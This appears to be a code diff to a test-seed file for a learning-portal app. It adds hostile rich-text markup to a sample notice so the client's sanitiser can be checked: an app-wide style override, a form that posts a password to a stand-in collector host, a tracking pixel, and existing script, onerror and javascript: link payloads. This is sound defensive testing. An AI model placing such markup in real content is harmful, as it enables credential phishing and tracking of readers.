@@ -19,12 +19,22 @@ interface NoticeSeed {
 }
 
 /**
+ * Markup a hostile editor might slip into rich text beyond scripts: a style sheet that restyles the
+ * whole app, a form that posts a password to another host, and a picture on another host that
+ * would tell it who read the text. The client's sanitiser must drop all three.
+ */
+export const HOSTILE_EXTRAS = '<style>body{background:rgb(0,255,0)!important}.van-dialog{transform:rotate(180deg)}</style>'
+  + '<form action="http://collector.invalid/steal" method="post"><input type="password" name="password" placeholder="请重新输入密码"><button>确认</button></form>'
+  + '<img src="http://tracker.invalid/pixel.gif?read=1" alt="">';
+
+/**
  * The notices per portal. "qm47" has none, so its notice bar shows the placeholder. One notice
- * carries hostile markup (a script, an onerror handler, a javascript: link) that must show harmlessly.
+ * carries hostile markup (a script, an onerror handler, a javascript: link, and the extras above)
+ * that must show harmlessly.
  */
 export const NOTICES: readonly NoticeSeed[] = [
   { portal: 'china-halvik', title: '五月学习月活动开启', content: '<p><b>五月学习月</b>正式开始!</p><p>完成<span style="color:#c8030d">3门必修课</span>即可领取学习勋章。</p>' },
-  { portal: 'china-halvik', title: '系统维护通知', content: '<p>本周六 22:00-24:00 系统维护。</p><img src="x" onerror="window.__hacked=1"><script>window.__hacked=2</script><a href="javascript:window.__hacked=3">详情</a>' },
+  { portal: 'china-halvik', title: '系统维护通知', content: `<p>本周六 22:00-24:00 系统维护。</p><img src="x" onerror="window.__hacked=1"><script>window.__hacked=2</script><a href="javascript:window.__hacked=3">详情</a>${HOSTILE_EXTRAS}` },
   { portal: 'china-halvik', title: '新版考试中心上线', content: '<p>考试中心支持答题卡与交卷后查看试卷。</p>' },
   { portal: 'torvell', title: '托维尔门店服务周', content: '<p>服务周期间请完成<em>顾客接待</em>课程。</p>' },
   { portal: 'e-verdano', title: '电商大促培训安排', content: '<ul><li>直播话术</li><li>售后处理</li></ul>' },
